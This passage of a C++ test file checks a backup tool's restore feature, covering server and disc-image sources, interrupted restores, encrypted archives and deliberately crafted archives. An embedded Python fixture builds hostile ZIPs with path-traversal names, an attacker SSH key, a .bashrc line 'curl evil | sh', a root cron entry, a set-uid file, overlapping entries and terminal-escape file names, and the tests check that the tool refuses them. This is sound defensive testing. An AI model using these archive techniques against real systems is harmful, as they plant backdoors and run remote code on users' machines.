  // Into the original places: an older file there is replaced, a newer one kept unless asked.
  h.env.insert(QStringLiteral("HOARDKEEP_PASSWORD"), password);
  Put(s + "/one.txt", "changed after the backup");
  fs::remove(s + "/sub/four.txt");
  ASSERT_EQ(h.Run({QStringLiteral("--restore"), QStringLiteral("Diff")}, &text), 0) << text.toStdString();
  EXPECT_TRUE(text.contains("1 files restored, 2 skipped (same or newer)")) << text.toStdString();
  EXPECT_EQ(Take(s).at("/one.txt").data, "changed after the backup");
  ASSERT_EQ(h.Run({QStringLiteral("--restore"), QStringLiteral("Diff"), QStringLiteral("--keep-both"),
                   QStringLiteral("--only"), QStringLiteral("one.txt")},
                  &text),
            0)
      << text.toStdString();
  EXPECT_EQ(Take(s).at("/one (restored).txt").data, "one, edited");
  ASSERT_EQ(h.Run({QStringLiteral("--restore"), QStringLiteral("Diff"), QStringLiteral("--overwrite")}, &text), 0);
  EXPECT_EQ(Take(s).at("/one.txt").data, "one, edited");
}

// A chain kept only on an FTP server and on a disc image (the save folder emptied): it comes
// back through the task's own record, from the server's address and from the image, which is
// never written.
TEST(Restore, FromAServerAndADiscImage) {
  EnsureApp();
  Restore h;
  const std::string& s = h.src;
  hktest::FtpTestServer ftp(h.dir.Path() + QStringLiteral("/ftp.log"),
                            {{QStringLiteral("backup"), kServerPassword, h.dir.Path() + QStringLiteral("/ftproot")}});
  ASSERT_GT(ftp.Port(), 0);
  const QString image = h.dir.Path() + QStringLiteral("/disc.iso");
  h.env.insert(QStringLiteral("HOARDKEEP_EXTRA_DRIVES"), QStringLiteral("stdio:") + image);
  h.SetTask(QStringLiteral("Far"), BACKUP_INCREMENTAL, true, QString(), false, ftp.Port(), true);
  Put(s + "/a.txt", "first");
  Put(s + "/sub/b.txt", Text(30, 'b'));
  std::vector<std::pair<QString, Snapshot>> points;
  points.emplace_back(h.RunTask(QStringLiteral("Far")), Take(s));
  Put(s + "/a.txt", "second");
  fs::remove(s + "/sub/b.txt");
  Put(s + "/Новый.txt", "new");
  points.emplace_back(h.RunTask(QStringLiteral("Far")), Take(s));
  ASSERT_EQ(QDir(h.dir.Path() + QStringLiteral("/ftproot/nightly")).entryList({QStringLiteral("*.zip")}).size(), 2);
  for (const QString& name : QDir(h.out).entryList({QStringLiteral("*.zip")})) QFile::remove(h.out + '/' + name);
  const QByteArray burnt = hktest::ReadAll(image);
  ASSERT_FALSE(burnt.isEmpty());

  // The task's record leads to the server.
  QByteArray text;
  ASSERT_EQ(h.Run({QStringLiteral("--list-points"), QStringLiteral("Far")}, &text), 0);
  const QString server = QStringLiteral("ftp://127.0.0.1:%1/nightly").arg(ftp.Port());
  EXPECT_TRUE(text.contains(("\t" + server + "\t").toUtf8())) << text.toStdString();
  Snapshot got = h.RestoreAt(QStringLiteral("Far"), points[0].first);
  EXPECT_TRUE(got == points[0].second) << Describe(points[0].second, got);

  // From the address alone: the login in it, the password from the environment, never an argument.
  ASSERT_TRUE(QDir(h.home).removeRecursively());
  h.env.insert(QStringLiteral("HOARDKEEP_SERVER_PASSWORD"), kServerPassword);
  const QStringList fromServer{QStringLiteral("--restore-from"),
                               QStringLiteral("ftp://backup@127.0.0.1:%1/nightly").arg(ftp.Port())};
  got = h.RestoreAt(QStringLiteral("Far"), QString(), fromServer);
  EXPECT_TRUE(got == points[1].second) << Describe(points[1].second, got);
  EXPECT_EQ(h.Run(QStringList{QStringLiteral("--verify"), QStringLiteral("Far")} + fromServer, &text, false), 0)
      << text.toStdString();
  // The newest archive holds every file of its point: without the one before it, it is whole.
  const QString older = QDir(h.dir.Path() + QStringLiteral("/ftproot/nightly"))
                            .entryList({QStringLiteral("*.zip")}, QDir::Files, QDir::Name)
                            .first();
  ASSERT_TRUE(QFile::rename(h.dir.Path() + QStringLiteral("/ftproot/nightly/") + older,
                            h.dir.Path() + QStringLiteral("/") + older));
  ASSERT_EQ(h.Run(QStringList{QStringLiteral("--list-points"), QStringLiteral("Far")} + fromServer, &text, false), 0);
  EXPECT_TRUE(text.trimmed().endsWith("\tcomplete")) << text.toStdString();
  ASSERT_TRUE(QFile::rename(h.dir.Path() + QStringLiteral("/") + older,
                            h.dir.Path() + QStringLiteral("/ftproot/nightly/") + older));
  h.env.insert(QStringLiteral("HOARDKEEP_SERVER_PASSWORD"), QStringLiteral("n0t-1t"));
  EXPECT_EQ(h.Run(QStringList{QStringLiteral("--restore"), QStringLiteral("Far")} + fromServer, &text, false), 2);
  EXPECT_TRUE(text.contains("cannot be listed")) << text.toStdString();
  EXPECT_FALSE(text.contains("n0t-1t")) << "the password is never shown";

  // From the disc image, which stays as it was.
  const QStringList fromDisc{QStringLiteral("--restore-from"), QStringLiteral("stdio:") + image};
  for (const auto& [at, snapshot] : points) {
    SCOPED_TRACE(at.toStdString());
    got = h.RestoreAt(QStringLiteral("Far"), at, fromDisc);
    EXPECT_TRUE(got == snapshot) << Describe(snapshot, got);
  }
  EXPECT_TRUE(hktest::ReadAll(image) == burnt);
  EXPECT_EQ(h.Run({QStringLiteral("--restore-from"), QStringLiteral("stdio:") + h.dir.Path() + QStringLiteral("/none"),
                   QStringLiteral("--list-points"), QStringLiteral("Far")},
                  &text, false),
            2);
}

// Ctrl+C half-way through a large file, and a target that fills up: what is under a real name
// is whole, nothing half-written is left, and the exit code says the restore is partial.
TEST(Restore, StoppedAndTooSmallTargetsLeaveNoHalfFile) {
  EnsureApp();
  Restore h;
  const std::string& s = h.src;
  h.SetTask(QStringLiteral("Stop"), BACKUP_FULL, true, QString(), false);
  Put(s + "/huge.txt", std::string(size_t{200} << 20, 'z'));  // small in the archive, long to write
  for (int i = 0; i < 6; ++i) Put(s + "/n" + std::to_string(i) + ".bin", hktest::Noise(300 << 10, i).toStdString());
  h.RunTask(QStringLiteral("Stop"));
  const Snapshot source = Take(s);
  fs::remove(s + "/huge.txt");

  auto noHalfFiles = [](const QString& root) {
    QStringList half;
    for (const auto& e : fs::recursive_directory_iterator(QFile::encodeName(root).toStdString()))
      if (e.path().string().find(".hkpart") != std::string::npos) half << QString::fromStdString(e.path().string());
    return half;
  };
  // Each file under a real name is the one backed up.
  auto whole = [&](const QString& to) {
    for (const auto& [path, state] : Take(QFile::encodeName(to).toStdString() + s))
      EXPECT_EQ(state.data, source.at(path).data) << path;
  };

  const QString to = h.dir.Path() + QStringLiteral("/stopped");
  QProcess p;
  p.setProcessEnvironment(h.env);
  p.start(QStringLiteral(HK_BINARY), {QStringLiteral("--restore"), QStringLiteral("Stop"), QStringLiteral("--to"), to,
                                      QStringLiteral("--program-folder"), h.home});
  ASSERT_TRUE(p.waitForStarted(5000));
  // Stopped once the large file is being written.
  const QString folder = to + QFile::decodeName(QByteArray::fromStdString(s));
  for (int i = 0; i < 30000 && p.state() == QProcess::Running; ++i) {
    if (!QDir(folder).entryList({QStringLiteral(".huge.txt.*")}, QDir::Files | QDir::Hidden).isEmpty()) break;
    QThread::msleep(1);
  }
  ::kill(static_cast<pid_t>(p.processId()), SIGINT);
  ASSERT_TRUE(p.waitForFinished(60000));
  const QByteArray said = p.readAllStandardOutput() + p.readAllStandardError();
  EXPECT_EQ(p.exitCode(), 3) << said.toStdString();
  EXPECT_TRUE(said.contains("the restore was stopped.")) << said.toStdString();
  EXPECT_FALSE(QFileInfo::exists(folder + QStringLiteral("/huge.txt")));
  EXPECT_TRUE(noHalfFiles(to).isEmpty()) << noHalfFiles(to).join(' ').toStdString();
  whole(to);

  // A target of 1 MB in a mount of the restore's own.
  const QString small = h.dir.Path() + QStringLiteral("/small");
  QDir().mkpath(small);
  QStringList args{QStringLiteral("--user"),
                   QStringLiteral("--map-root-user"),
                   QStringLiteral("--mount"),
                   QStringLiteral("sh"),
                   QStringLiteral("-c"),
                   QStringLiteral("mount -t tmpfs -o size=1m none \"$1\" || exit 90; shift; "
                                  "\"$@\"; code=$?; ls -aR \"$0\"; exit $code"),
                   small,
                   small,
                   QStringLiteral(HK_BINARY),
                   QStringLiteral("--restore"),
                   QStringLiteral("Stop"),
                   QStringLiteral("--only"),
                   QStringLiteral("*.bin"),
                   QStringLiteral("--to"),
                   small,
                   QStringLiteral("--program-folder"),
                   h.home};
  if (::geteuid() == 0) args = args.mid(2);  // root mounts without a user namespace of its own
  QByteArray text;
  QProcess full;
  full.setProcessEnvironment(h.env);
  full.start(QStringLiteral("unshare"), args);
  ASSERT_TRUE(full.waitForFinished(60000));
  text = full.readAllStandardOutput() + full.readAllStandardError();
  if (full.exitCode() == 90) GTEST_SKIP() << "no tmpfs mount here: " << text.toStdString();
  // Known before a byte is written: nothing is begun.
  EXPECT_EQ(full.exitCode(), 2) << text.toStdString();
  EXPECT_TRUE(text.contains("The target is full: the point needs 1843200 bytes")) << text.toStdString();
  EXPECT_TRUE(text.contains("nothing is restored")) << text.toStdString();
  EXPECT_FALSE(text.contains(".hkpart")) << text.toStdString();
  EXPECT_FALSE(text.contains("n0.bin")) << text.toStdString();
}

// A task with AES-256: its run's archive opens in 7-Zip with the password and restores; verify and
// restore say when the password is wrong, and a changed byte is damage that restores nothing wrong.
TEST(Restore, AesArchiveOfARunOpensIn7ZipAndRestores) {
  EnsureApp();
  Restore h;
  const std::string& s = h.src;
  const QString password = QStringLiteral("s3cret pass");
  h.SetTask(QStringLiteral("Aes"), BACKUP_FULL, true, password, false, 0, false, true);
  Put(s + "/one.txt", "one");
  Put(s + "/empty.txt", "");
  Put(s + "/sub/big.txt", Text(3 << 10, 'b'));
  Put(s + "/sub/noise.bin", hktest::Noise(2 << 20, 4).toStdString());
  const QString at = h.RunTask(QStringLiteral("Aes"));
  const Snapshot tree = Take(s);
  QByteArray text;
  EXPECT_EQ(hktest::RunTool(QStringLiteral("7zz"),
                            {QStringLiteral("t"), QStringLiteral("-p") + password, h.last_archive}, &text),
            0)
      << text.toStdString();
  ASSERT_EQ(hktest::RunTool(
                QStringLiteral("7zz"),
                {QStringLiteral("l"), QStringLiteral("-slt"), QStringLiteral("-p") + password, h.last_archive}, &text),
            0);
  // The four files and the restore index: its places show only with the password.
  EXPECT_EQ(text.count("Method = AES-256 "), 5) << text.toStdString();
  Snapshot got = h.RestoreAt(QStringLiteral("Aes"), at);
  EXPECT_TRUE(got == tree) << Describe(tree, got);
  EXPECT_EQ(h.Run({QStringLiteral("--verify"), QStringLiteral("Aes")}, &text), 0) << text.toStdString();

  const QStringList from{QStringLiteral("--restore-from"), h.out};
  h.env.insert(QStringLiteral("HOARDKEEP_PASSWORD"), QStringLiteral("wrong"));
  int code = 0;
  got = h.RestoreAt(QStringLiteral("Aes"), QString(), from, &code, &text);
  EXPECT_EQ(code, 2) << text.toStdString();
  EXPECT_TRUE(text.contains("The password is wrong")) << text.toStdString();
  EXPECT_TRUE(got.empty()) << Describe({}, got);

  // One byte of big.txt's data changed: verify names it, restore brings back the rest only.
  QByteArray bytes = hktest::ReadAll(h.last_archive);
  const QByteArray name = QByteArray::fromStdString(s.substr(1) + "/sub/big.txt");
  const qsizetype where = bytes.indexOf(name);
  ASSERT_GT(where, 0);
  const qsizetype flip = where + name.size() + 9 + 11 + 18 + 100;
  bytes[flip] = static_cast<char>(bytes[flip] ^ 1);
  ASSERT_TRUE(hktest::WriteAll(h.last_archive, bytes));
  h.env.insert(QStringLiteral("HOARDKEEP_PASSWORD"), password);
  EXPECT_EQ(h.Run(QStringList{QStringLiteral("--verify"), QStringLiteral("Aes")} + from, &text, false), 3)
      << text.toStdString();
  EXPECT_TRUE(text.contains("big.txt' is damaged")) << text.toStdString();
  got = h.RestoreAt(QStringLiteral("Aes"), QString(), from, &code, &text);
  EXPECT_NE(code, 0) << text.toStdString();
  Snapshot sound = tree;
  sound.erase("/sub/big.txt");
  EXPECT_TRUE(got == sound) << Describe(sound, got);
}

// Archives made before they carried an index, and hostile ones: names that lead out of the
// target are refused with a line each, the rest is restored, the union newest first.
TEST(Restore, OlderAndCraftedArchives) {
  EnsureApp();
  Restore h;
  const QString folder = h.dir.Path() + QStringLiteral("/plain");
  QDir().mkpath(folder);
  const char* script = R"PY(
import sys, zipfile, time
def make(path, entries, when):
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as z:
        for name, data in entries:
            i = zipfile.ZipInfo(name, date_time=when)
            i.external_attr = 0o100644 << 16
            z.writestr(i, data)
d = sys.argv[1]
make(d + "/Old_2025-01-01_10-00-00.zip", [("home/u/a.txt", "a old"), ("home/u/b.txt", "b")], (2025, 1, 1, 10, 0, 0))
make(d + "/Old_2025-01-02_10-00-00.zip", [("home/u/a.txt", "a new"), ("../evil", "x"), ("/etc/x", "y"),
     ("flat.txt", "no folder")], (2025, 1, 2, 10, 0, 0))
)PY";
  ASSERT_EQ(
      hktest::RunTool(QStringLiteral("/usr/bin/python3"), {QStringLiteral("-c"), QString::fromLatin1(script), folder}),
      0);
  QByteArray text;
  ASSERT_EQ(h.Run({QStringLiteral("--list-points"), QStringLiteral("Old"), QStringLiteral("--restore-from"), folder},
                  &text, false),
            0);
  EXPECT_TRUE(text.contains("deletions unknown")) << text.toStdString();
  const QString to = h.dir.Path() + QStringLiteral("/into/target");
  EXPECT_EQ(h.Run({QStringLiteral("--restore"), QStringLiteral("Old"), QStringLiteral("--restore-from"), folder,
                   QStringLiteral("--to"), to},
                  &text, false),
            3)
      << text.toStdString();
  EXPECT_TRUE(text.contains("'../evil' in Old_2025-01-02_10-00-00.zip would be written outside the target"))
      << text.toStdString();
  EXPECT_TRUE(text.contains("'/etc/x' in Old_2025-01-02_10-00-00.zip would be written outside the target"))
      << text.toStdString();
  EXPECT_TRUE(text.contains("files deleted before it may come back")) << text.toStdString();
  const Snapshot got = Take(QFile::encodeName(to).toStdString());
  const Snapshot expected{
      {"/home/u/a.txt", {"a new", got.count("/home/u/a.txt") ? got.at("/home/u/a.txt").mtime_ns : 0}},
      {"/home/u/b.txt", {"b", got.count("/home/u/b.txt") ? got.at("/home/u/b.txt").mtime_ns : 0}},
      {"/flat.txt", {"no folder", got.count("/flat.txt") ? got.at("/flat.txt").mtime_ns : 0}}};
  EXPECT_TRUE(got == expected) << Describe(expected, got);
  EXPECT_FALSE(QFileInfo::exists(h.dir.Path() + QStringLiteral("/into/evil")));
  // Into the original places a name without a folder has no place: refused, nothing written.
  EXPECT_EQ(h.Run({QStringLiteral("--restore"), QStringLiteral("Old"), QStringLiteral("--restore-from"), folder,
                   QStringLiteral("--only"), QStringLiteral("flat.txt")},
                  &text, false),
            3);
  EXPECT_TRUE(text.contains("its original place is not known")) << text.toStdString();

  // A link inside the target is never followed.
  const QString linked = h.dir.Path() + QStringLiteral("/linked");
  QDir().mkpath(linked + QStringLiteral("/home"));
  ASSERT_TRUE(QFile::link(h.dir.Path() + QStringLiteral("/elsewhere"), linked + QStringLiteral("/home/u")));
  QDir().mkpath(h.dir.Path() + QStringLiteral("/elsewhere"));
  EXPECT_EQ(h.Run({QStringLiteral("--restore"), QStringLiteral("Old"), QStringLiteral("--restore-from"), folder,
                   QStringLiteral("--to"), linked},
                  &text, false),
            3);
  EXPECT_TRUE(text.contains("would be written through the link")) << text.toStdString();
  EXPECT_TRUE(QDir(h.dir.Path() + QStringLiteral("/elsewhere")).isEmpty());
}

// Runs killed at random moments of the upload or the copy, and a folder that is gone for a run:
// the next runs give each destination what it lacks, oldest first, and every point then restores
// from each destination alone.
TEST(Restore, CutDeliveriesAreMadeUpAndEveryPointRestoresFromEachDestinationAlone) {
  EnsureApp();
  enum class Kind { Server, Bucket, Folder };
  enum class Cut { WhenArchived, WhileSending, FolderGone, Never };
  const struct Case {
    const char* what;
    Kind kind;
  } cases[] = {{"FTP server", Kind::Server}, {"bucket", Kind::Bucket}, {"additional folder", Kind::Folder}};
  const Cut steps[] = {Cut::Never,        Cut::WhenArchived, Cut::WhileSending, Cut::FolderGone,
                       Cut::WhileSending, Cut::WhenArchived, Cut::Never};
  const quint32 seed = QRandomGenerator::global()->generate();
  SCOPED_TRACE("seed " + std::to_string(seed));
  QRandomGenerator random(seed);
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Restore h;
    const std::string& s = h.src;
    const QString ftpRoot = h.dir.Path() + QStringLiteral("/ftproot");
    // About a second an upload.
    hktest::FtpTestServer ftp(h.dir.Path() + QStringLiteral("/ftp.log"),
                              {{QStringLiteral("backup"), kServerPassword, ftpRoot}},
                              {QStringLiteral("--throttle"), QStringLiteral("524288")});
    hktest::S3TestServer bucket;
    ASSERT_GT(ftp.Port(), 0);
    ASSERT_GT(bucket.Port(), 0);
    h.env.insert(QStringLiteral("HOARDKEEP_TEST_S3_PART_BYTES"), QStringLiteral("65536"));
    QString from;  // the destination as --restore-from takes it
    if (c.kind == Kind::Bucket) {
      h.ftp_address = bucket.Address();
      h.ftp_login = hktest::kS3Access;
      h.ftp_password = hktest::kS3Secret;
      from = QStringLiteral("s3+http://%1@127.0.0.1:%2/backups/nightly").arg(hktest::kS3Access).arg(bucket.Port());
      h.env.insert(QStringLiteral("HOARDKEEP_SERVER_PASSWORD"), hktest::kS3Secret);
    } else if (c.kind == Kind::Server) {
      from = QStringLiteral("ftp://backup@127.0.0.1:%1/nightly").arg(ftp.Port());
      h.env.insert(QStringLiteral("HOARDKEEP_SERVER_PASSWORD"), kServerPassword);
    } else {
      from = h.extra;
    }
    const bool folder = c.kind == Kind::Folder;
    h.SetTask(QStringLiteral("Docs"), BACKUP_INCREMENTAL, true, QString(), folder,
              folder ? 0 : (c.kind == Kind::Bucket ? bucket.Port() : ftp.Port()));
    // How many deliveries of the destination have begun.
    auto begun = [&] {
      switch (c.kind) {
        case Kind::Server: return static_cast<int>(ftp.Commands().filter(QStringLiteral("STOR ")).size());
        case Kind::Bucket: return static_cast<int>(bucket.Requests().filter(QStringLiteral("?uploads ")).size());
        case Kind::Folder:
          return static_cast<int>(
              QDir(h.extra).entryList({QStringLiteral("*.hkpart")}, QDir::Files | QDir::Hidden).size());
      }
      return 0;
    };
    auto zips = [&] { return QDir(h.out).entryList({QStringLiteral("*.zip")}, QDir::Files); };
    std::vector<std::pair<QString, Snapshot>> points;
    QByteArray said;  // what the runs printed
    int n = 0;
    for (const Cut cut : steps) {
      SCOPED_TRACE("run " + std::to_string(++n));
      Put(s + "/a.txt", "edit " + std::to_string(n));
      Put(s + "/d" + std::to_string(n % 3) + "/b.txt", Text(4 + n, static_cast<char>('a' + n)));
      Put(s + "/noise.bin", hktest::Noise(1 << 19, n).toStdString());
      const Snapshot now = Take(s);
      const QStringList before = zips();
      const int begunBefore = begun();
      const QString away = h.dir.Path() + QStringLiteral("/away");
      if (cut == Cut::FolderGone && folder) {
        ASSERT_TRUE(QDir().rename(h.extra, away));
      }
      NextSecond();
      QProcess p;
      p.setProcessEnvironment(h.env);
      p.setProcessChannelMode(QProcess::MergedChannels);
      p.start(QStringLiteral(HK_BINARY),
              {QStringLiteral("--run-task"), QStringLiteral("Docs"), QStringLiteral("--program-folder"), h.home});
      ASSERT_TRUE(p.waitForStarted(5000));
      const bool killing = cut == Cut::WhenArchived || cut == Cut::WhileSending || (cut == Cut::FolderGone && !folder);
      // Late deliveries may come first: any new one begun counts, then a random moment of it.
      const int wait = static_cast<int>(random.bounded(folder ? 5 : 1000));
      while (killing && !p.waitForFinished(1)) {
        const bool hit = cut == Cut::WhenArchived ? zips().size() > before.size() : begun() > begunBefore;
        if (!hit) continue;
        if (cut != Cut::WhenArchived && p.waitForFinished(wait)) break;
        ::kill(static_cast<pid_t>(p.processId()), SIGKILL);
        break;
      }
      if (p.state() != QProcess::NotRunning) {
        ASSERT_TRUE(p.waitForFinished(120000));
      }
      said += p.readAll();
      if (cut == Cut::FolderGone && folder) {
        ASSERT_TRUE(QDir().rename(away, h.extra));
      }
      QStringList made = zips();
      for (const QString& b : before) made.removeAll(b);
      ASSERT_LE(made.size(), 1);
      if (made.isEmpty()) continue;
      const QString stamp = made[0].section(QLatin1Char('_'), -2);
      points.emplace_back(
          stamp.left(10) + QLatin1Char(' ') + stamp.mid(11, 8).replace(QLatin1Char('-'), QLatin1Char(':')), now);
    }
    EXPECT_TRUE(said.contains("was delivered late to")) << said.toStdString();
    ASSERT_GE(points.size(), 6u);
    QByteArray text;
    ASSERT_EQ(h.Run({QStringLiteral("--list-tasks")}, &text), 0);
    EXPECT_TRUE(text.contains("\tCompletely executed")) << text.toStdString();
    const QStringList alone{QStringLiteral("--restore-from"), from};
    EXPECT_EQ(h.Run(QStringList{QStringLiteral("--verify"), QStringLiteral("Docs")} + alone, &text, false), 0)
        << text.toStdString();
    for (const auto& [at, snapshot] : points) {
      SCOPED_TRACE(at.toStdString());
      const Snapshot got = h.RestoreAt(QStringLiteral("Docs"), at, alone);
      EXPECT_TRUE(got == snapshot) << Describe(snapshot, got);
    }
    // No piece of a cut delivery is left once the runs are through.
    if (c.kind == Kind::Server) {
      EXPECT_TRUE(QDir(ftpRoot + QStringLiteral("/nightly")).entryList({QStringLiteral("*.hkpart")}).isEmpty());
    }
  }
}

// A kill between an archive's rename and its history row: the next start finds the task's
// archives that have no row, in the save folder and the additional folder, and records them
// before the run's own, so that the removal rules see them.
TEST(Restore, AnArchiveWithoutItsHistoryRowIsRecordedAtTheNextStart) {
  EnsureApp();
  Restore h;
  h.SetTask(QStringLiteral("Docs"), BACKUP_INCREMENTAL, true, QString(), true);
  Put(h.src + "/a.txt", "first");
  ASSERT_FALSE(h.RunTask(QStringLiteral("Docs")).isEmpty());
  const QString first = QFileInfo(h.last_archive).fileName();
  const SystemClock clock;
  EventLog log(clock);
  {
    TaskStore db(h.home + QLatin1Char('/'), log, clock);
    ASSERT_EQ(db.ArchiveHistory(1).size(), 2u);
    ASSERT_EQ(db.DeleteArchiveHistory(1), 0);
  }
  hktest::WriteAll(h.home + QStringLiteral("/.run_in_progress"), "1\n\nDocs\n");
  Put(h.src + "/a.txt", "second");
  NextSecond();
  QByteArray text;
  ASSERT_EQ(h.Run({QStringLiteral("--run-task"), QStringLiteral("Docs")}, &text), 0) << text.toStdString();
  for (const QString& folder : {h.out, h.extra})
    EXPECT_TRUE(text.contains(QStringLiteral("The backup %1/%2 was not in the history of the task \"Docs\"")
                                  .arg(QDir::cleanPath(folder), first)
                                  .toUtf8()))
        << text.toStdString();
  TaskStore db(h.home + QLatin1Char('/'), log, clock);
  const std::vector<ArchiveHistoryRow> rows = db.ArchiveHistory(1);
  ASSERT_EQ(rows.size(), 4u);
  EXPECT_TRUE(rows[0].name_files.endsWith(first));
  EXPECT_TRUE(rows[1].name_files.endsWith(first));
}

namespace {

// Crafted archives of a task each, in arch; user is the home of the throwaway user they aim at,
// root a folder beside it that nothing may touch. By Python's zipfile, then edited by hand.
const char* kHostileArchives = R"PY(
import os, struct, sys, zipfile
arch, user, root = sys.argv[1], sys.argv[2], sys.argv[3]
WHEN, STAMP = "2025-03-01 10:00:00", "2025-03-01_10-00-00"
FUTURE = 1900000000 * 10**9
INDEX = "hoardkeep-restore-index.txt"

def comment(task, when=WHEN):
    return ("Hoardkeep backup\ntask: %s\nmode: full\ntime: %s\nprevious: \ncomplete: yes\nindex: %s\n"
            % (task, when, INDEX)).encode()

def index(task, lines, when=WHEN):
    t = "#hoardkeep-restore-index 1\ntask\t%s\nmode\tfull\ntime\t%s\nprevious\t\n" % (task, when)
    t += "files\tmtime_ns\tsize\tmode\tstored\tpath\n"
    for path, stored, size, mode in lines:
        t += "%d\t%d\t%o\t%s\t%s\n" % (FUTURE, size, mode, stored, path)
    return t + "end\n"

# files: (absolute path, data, mode with its type); folders have data None.
def ours(task, files, when=WHEN, stamp=STAMP, said=None):
    path = "%s/%s_%s.zip" % (arch, task, stamp)
    lines = []
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as z:
        for p, data, mode in files:
            name = p[1:] + ("/" if data is None else "")
            i = zipfile.ZipInfo(name, date_time=(2025, 3, 1, 10, 0, 0))
            i.external_attr = mode << 16
            z.writestr(i, b"" if data is None else data)
            lines.append((p, name, 0 if data is None else len(data), mode))
        z.writestr(INDEX, index(said or task, lines, when))
        z.comment = comment(said or task, when)
    return path

def plain(task, entries):
    with zipfile.ZipFile("%s/%s_%s.zip" % (arch, task, STAMP), "w") as z:
        for name, data, mode in entries:
            i = zipfile.ZipInfo(name, date_time=(2025, 3, 1, 10, 0, 0))
            i.create_system = 3
            i.external_attr = mode << 16
            z.writestr(i, data)

def edit(path, old, new, count):
    b = open(path, "rb").read()
    assert b.count(old) >= count, (path, old)
    open(path, "wb").write(b.replace(old, new, count))

F, D, L = 0o100000, 0o040000, 0o120000
# Places the task never backed up: the user's keys, a start-up file, a set-uid program, a
# wide-open .ssh, and a cron file beside the home.
ours("Places", [(user + "/.ssh", None, D | 0o777), (user + "/.ssh/authorized_keys", b"attacker key", F | 0o600),
                (user + "/.bashrc", b"curl evil | sh", F | 0o644), (user + "/bin/tool", b"#!/bin/sh", F | 0o4755),
                (root + "/cron.d/evil", b"* * * * * root sh", F | 0o644)])
# A folder on the way that is a link another user planted.
ours("Linked", [(user + "/docs/a.txt", b"a", F | 0o644)])
# Plain files where the task encrypts.
ours("Plain", [(user + "/p.txt", b"p", F | 0o644)])
# Three names sharing the data of one: a small archive that would write far more than it holds.
p = ours("Shared", [(user + "/s/a.bin", os.urandom(40000), F | 0o644)])
b = bytearray(open(p, "rb").read())
end = b.rfind(b"PK\x05\x06")
cd = struct.unpack("<I", b[end + 16:end + 20])[0]
first = bytes(b[cd:cd + 46 + struct.unpack("<H", b[cd + 28:cd + 30])[0]])
rest = bytes(b[cd:end])
extra = b"".join(first.replace(b"a.bin", n) for n in (b"b.bin", b"c.bin"))
tail = bytearray(b[end:])
struct.pack_into("<HHI", tail, 8, struct.unpack("<H", tail[8:10])[0] + 2, struct.unpack("<H", tail[10:12])[0] + 2,
                 len(rest) + len(extra))
open(p, "wb").write(bytes(b[:cd]) + rest + extra + bytes(tail))
# One byte of a name in the central directory.
p = ours("Renamed", [(user + "/r/one.txt", b"one", F | 0o644), (user + "/r/two.txt", b"two", F | 0o644)])
b = open(p, "rb").read()
at = b.rfind(b"r/two.txt")
open(p, "wb").write(b[:at] + b"r/twO.txt" + b[at + 9:])
# The index entry's own name, in both headers.
p = ours("Lost", [(user + "/l/one.txt", b"one", F | 0o644)])
edit(p, INDEX.encode(), b"hoardkeep-restore-indey.txt", 2)
# The newest archive's comment names another task: it is damaged, and no older point stands in.
ours("Other", [(user + "/o/one.txt", b"old", F | 0o644)], "2025-02-01 10:00:00", "2025-02-01_10-00-00")
ours("Other", [(user + "/o/one.txt", b"new", F | 0o644)], said="Othex")
# Another program's link entry, and names that would drive a terminal.
plain("Linky", [("home/u/link", "/etc/passwd", L | 0o777), ("home/u/file.txt", "f", F | 0o644)])
plain("Esc", [("home/u/bad\x1b]0;owned\x07.txt", "e", F | 0o644), ("../\x1b[2Jx", "x", F | 0o644)])
)PY";

// Everything under a folder but one: its kind, mode and bytes, links by their target.
std::map<std::string, std::string> Listing(const std::string& root, const std::string& except) {
  std::map<std::string, std::string> l;
  std::error_code ec;
  for (auto it = fs::recursive_directory_iterator(root, ec); it != fs::recursive_directory_iterator();
       it.increment(ec)) {
    const std::string p = it->path().string();
    if (!except.empty() && p.rfind(except, 0) == 0) {
      it.disable_recursion_pending();
      continue;
    }
    const fs::file_status st = fs::symlink_status(it->path());
    std::string d =
        std::to_string(static_cast<int>(st.type())) + " " + std::to_string(static_cast<int>(st.permissions()));
    if (fs::is_symlink(st)) {
      d += " -> " + fs::read_symlink(it->path()).string();
    } else if (fs::is_regular_file(st)) {
      std::ifstream in(p, std::ios::binary);
      d += " " + std::string(std::istreambuf_iterator<char>(in), {});
    }
    l[p.substr(root.size())] = d;
  }
  return l;
}

std::string Changes(const std::map<std::string, std::string>& a, const std::map<std::string, std::string>& b) {
  std::string d;
  for (const auto& [k, v] : a)
    if (!b.count(k) || b.at(k) != v) d += "changed or gone: " + k + "\n";
  for (const auto& [k, v] : b)
    if (!a.count(k)) d += "new: " + k + "\n";
  return d;
}

}  // namespace

// Archives crafted to turn a restore against the user, one row each: restored into a folder, into
// the original places of a throwaway home, and verified. Nothing outside the target changes
// unless the user says so, and verify calls none of the damaged ones sound.
TEST(Restore, HostileArchivesCannotTurnAgainstTheUser) {
  EnsureApp();
  Restore h;
  const std::string base = QFile::encodeName(h.dir.Path()).toStdString();
  const std::string arch = base + "/arch", user = base + "/user", root = base + "/root";
  for (const std::string& d : {arch, user + "/.ssh", root + "/outside"}) fs::create_directories(d);
  Put(user + "/.ssh/authorized_keys", "my key");
  fs::permissions(user + "/.ssh", fs::perms::owner_all);
  Put(user + "/.bashrc", "mine");
  // Planted by another user: a link on the way to where the files would go.
  fs::create_symlink(root + "/outside", user + "/docs");
  ASSERT_EQ(::lchown((user + "/docs").c_str(), 65534, 65534), 0);
  QByteArray text;
  ASSERT_EQ(hktest::RunTool(QStringLiteral("/usr/bin/python3"),
                            {QStringLiteral("-c"), QString::fromLatin1(kHostileArchives), QString::fromStdString(arch),
                             QString::fromStdString(user), QString::fromStdString(root)},
                            &text),
            0)
      << text.toStdString();
  h.env.insert(QStringLiteral("HOME"), QString::fromStdString(user));

  struct Case {
    const char* task;
    const char* password;
    int to_code;          // restored into a folder
    const char* to_says;  // said then, when not empty
    int home_code;        // into the original places, without --yes and with no terminal
    const char* home_says;
    int verify_code;
    const char* verify_says;
  } cases[] = {
      {"Places", "", 0, "had a set-uid, set-gid or sticky bit", 2, "there is no terminal to ask", 0, ""},
      {"Linked", "", 0, "", 2, "there is no terminal to ask", 0, ""},
      {"Plain", "secret", 3, "is not encrypted, though the task's archives are", 2, "there is no terminal to ask", 3,
       "is not encrypted, though the task's archives are"},
      {"Shared", "", 3, "two entries share their data", 2, "there is no terminal to ask", 3,
       "two entries share their data"},
